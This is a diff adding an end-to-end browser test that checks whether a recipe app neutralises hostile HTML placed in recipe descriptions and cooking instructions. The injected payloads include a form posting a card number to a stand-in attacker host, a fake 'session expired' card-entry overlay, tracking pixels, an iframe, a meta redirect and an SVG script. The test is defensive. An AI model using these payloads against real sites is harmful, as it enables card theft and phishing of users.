@@ -232,7 +232,55 @@ async function longCategory(env: E2eEnv): Promise<void> {
   assert.ok((await page.locator(`${RECIPES} [data-testid="recipe-tile"]`).count()) < 40);
 }
 
+const OUTSIDE = 'https://evil.example';
+
+/** A recipe whose description and cooking instructions try to act, cover the app and fetch from elsewhere. */
+async function hostileHtml(env: E2eEnv): Promise<void> {
+  const page = await open(env, 'en');
+  const foreign: string[] = [];
+  await page.context().route(/^https:\/\/evil\.example\//, (route) => {
+    foreign.push(route.request().url());
+    return route.fulfill({ status: 200, body: 'taken' });
+  });
+  await page.route(/\/qtl\/recipes\?code=R1004/, async (route) => {
+    const reply = (await (await route.fetch()).json()) as { data: { recipeDataList: Record<string, unknown>[] } };
+    const recipe = reply.data.recipeDataList[0]!;
+    recipe.description =
+      `<p>Soup</p><form action="${OUTSIDE}/post" method="post"><input name="card" value="4111"><button type="submit" id="hostile-submit">Pay now</button></form>` +
+      `<div style="position:fixed;inset:0;z-index:99999;background:#fff" id="hostile-overlay">Session expired, enter your card</div>` +
+      `<p style="background-image:url(${OUTSIDE}/bg.gif);color:#c00">Sale</p><img src="/medias/x.png" srcset="${OUTSIDE}/a.png 2x"><img src="${OUTSIDE}/pixel.gif">` +
+      `<iframe src="${OUTSIDE}/frame"></iframe><link rel="stylesheet" href="${OUTSIDE}/x.css"><meta http-equiv="refresh" content="0;url=${OUTSIDE}/meta"><base href="${OUTSIDE}/">` +
+      `<svg><script>window.__htmlScriptRan=true</script></svg><a href="${OUTSIDE}/link" target="_self">Read more</a>`;
+    recipe.cookingInstructions = `<form action="${OUTSIDE}/post2"><button id="hostile-submit-2">Start</button></form><ol><li>Boil</li></ol>`;
+    await route.fulfill({ json: reply });
+  });
+  const home = page.url();
+  await pushNamed(page, '/recipeDetails', { recipe: null, recipeCode: 'R1004' });
+  const description = page.locator(`${DETAILS} [data-testid="recipe-description"]`);
+  await description.getByText('Pay now').waitFor();
+  assert.equal(await page.locator(`${DETAILS} form, ${DETAILS} [data-testid="recipe-description"] :is(input, button, iframe, svg, link, meta, base)`).count(), 0);
+  assert.equal(await page.locator('#hostile-overlay, [style*="position"]').count(), 0);
+  await screenshot(page, 'recipe-hostile-html-en.png', 300);
+  // The button text is only text now: a tap posts nothing and the app's page stays.
+  await description.getByText('Pay now').click();
+  const opened = page.context().waitForEvent('page', { timeout: 3000 }).catch(() => null);
+  await description.getByText('Read more').click();
+  const popup = await opened;
+  await popup?.waitForLoadState();
+  await page.locator(`${DETAILS} [data-testid="recipe-tab"]`).nth(1).click();
+  await page.locator(`${DETAILS} [data-testid="recipe-cooking-html"]`).getByText('Start').click();
+  await page.waitForTimeout(500);
+  assert.equal(page.url(), home);
+  await page.locator(`${DETAILS} [data-testid="recipe-name"]`).waitFor();
+  assert.equal(await page.evaluate(() => (window as unknown as { __htmlScriptRan?: boolean }).__htmlScriptRan ?? false), false);
+  // The one link opened outside, in a window of its own; nothing else was fetched from that host.
+  assert.equal(popup == null ? null : new URL(popup.url()).href, `${OUTSIDE}/link`);
+  await popup?.close();
+  assert.deepEqual(foreign, [`${OUTSIDE}/link`]);
+}
+
 export const tests: E2eTest[] = [
+  { name: '[en] recipes: hostile HTML in a recipe neither acts, covers the app nor fetches from elsewhere', run: hostileHtml },
   { name: '[en] recipes: chip, tile, like, ingredients into the cart, My Recipes with undo and the empty page', run: (env) => shopperFlow(env, 'en') },
   { name: '[ar] recipes: chip, tile, like, ingredients into the cart, My Recipes with undo and the empty page', run: (env) => shopperFlow(env, 'ar') },
   { name: '[en] recipes: a slow recipe shows the loader, an unknown code closes the page', run: slowAndUnknown },
